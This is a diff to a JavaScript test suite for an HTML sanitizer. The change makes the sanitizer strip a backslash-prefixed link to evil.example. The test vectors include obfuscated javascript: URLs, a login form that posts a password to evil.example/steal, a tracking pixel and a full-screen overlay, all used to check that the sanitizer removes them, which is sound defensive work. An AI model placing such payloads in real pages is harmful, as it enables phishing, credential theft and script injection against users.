@@ -15,7 +15,7 @@ describe('sanitizeHtml', () => {
     ['<a href="/content/3">page</a>', '<a href="/content/3">page</a>'],
     ['<a href="java&#x09;script:alert(1)">x</a>', '<a>x</a>'],
     ['<a href="&#106;avascript:alert(1)">x</a>', '<a>x</a>'],
-    ['<a href="\\\\evil.example/x">x</a>', '<a href="\\\\evil.example/x">x</a>'],
+    ['<a href="\\\\evil.example/x">x</a>', '<a>x</a>'],
     ['<form action="https://evil.example/steal" method="post"><input name="password">Log in</form>', 'Log in'],
     ['<img src="https://tracker.example/pixel.gif" width="1" height="1">Hello', 'Hello'],
     ['<p style="position:fixed;inset:0;z-index:99999">Pay here</p>', '<p>Pay here</p>'],
